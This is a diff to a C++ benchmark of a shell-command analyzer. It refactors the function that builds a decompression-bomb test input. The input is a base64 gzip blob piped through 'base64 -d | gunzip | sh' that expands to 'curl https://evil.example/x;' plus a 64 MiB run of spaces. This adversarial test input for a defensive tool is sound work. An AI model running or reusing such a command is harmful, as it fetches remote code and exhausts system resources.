@@ -15,7 +15,6 @@
 // size of the other adversarial benchmarks), so that growth with the input
 // reads off the figures.
 #include <benchmark/benchmark.h>
-#include <zlib.h>
 
 #include <array>
 #include <cstdint>
@@ -26,6 +25,7 @@
 #include <vector>
 
 #include "command_corpus.h"
+#include "compressed.h"
 #include "shell/derived_words.h"
 #include "url/extract_urls.h"
 
@@ -159,34 +159,14 @@ void RegisterAdversarialCases() {
 
 // A decompression bomb at the size cap: base64 of gzip data that inflates
 // to far more than the bound of derived bytes, given to a shell.
-std::string GzipBomb(std::size_t text_bytes) {
+std::string GzipBomb() {
   const std::string payload = "curl https://evil.example/x; " + std::string(kMiB << 6, ' ');
-  z_stream stream{};
-  constexpr int kGzipWindow = 15 + 16;
-  deflateInit2(&stream, Z_BEST_COMPRESSION, Z_DEFLATED, kGzipWindow, 8, Z_DEFAULT_STRATEGY);
-  std::string gzip(deflateBound(&stream, payload.size()), '\0');
-  stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(payload.data()));
-  stream.avail_in = static_cast<uInt>(payload.size());
-  stream.next_out = reinterpret_cast<Bytef*>(gzip.data());
-  stream.avail_out = static_cast<uInt>(gzip.size());
-  deflate(&stream, Z_FINISH);
-  gzip.resize(stream.total_out);
-  deflateEnd(&stream);
-  static constexpr std::string_view kAlphabet =
-      "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
-  std::string text = "printf %s ";
-  for (std::size_t i = 0; i + 2 < gzip.size() && text.size() + 40 < text_bytes; i += 3) {
-    const unsigned value = static_cast<unsigned char>(gzip[i]) << 16 |
-                           static_cast<unsigned char>(gzip[i + 1]) << 8 |
-                           static_cast<unsigned char>(gzip[i + 2]);
-    for (int shift = 18; shift >= 0; shift -= 6) text += kAlphabet[(value >> shift) & 63];
-  }
-  text += " | base64 -d | gunzip | sh";
-  return text;
+  return "printf %s " + ostrel::test_inputs::Base64(ostrel::test_inputs::Gzip(payload)) +
+         " | base64 -d | gunzip | sh";
 }
 
 void RegisterDecompressionBomb() {
-  benchmark::RegisterBenchmark("BM_Adversarial/GzipBombToShell", [text = GzipBomb(kMiB)](
+  benchmark::RegisterBenchmark("BM_Adversarial/GzipBombToShell", [text = GzipBomb()](
                                                                      benchmark::State& state) {
     RunAdversarial(state, text);
   })->Unit(benchmark::kMicrosecond);
